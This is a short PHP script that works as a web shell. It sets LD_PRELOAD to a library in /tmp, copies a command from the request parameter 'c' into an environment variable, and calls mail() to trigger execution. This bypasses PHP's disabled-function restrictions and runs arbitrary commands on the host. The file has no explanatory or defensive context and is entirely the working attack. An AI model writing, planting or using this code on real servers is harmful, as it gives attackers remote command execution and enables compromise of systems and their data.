<?php
putenv("LD_PRELOAD=/tmp/hook.so");
putenv("HOOK_CMD=" . $_GET['c']);
mail("a@example.org", "", "", "");
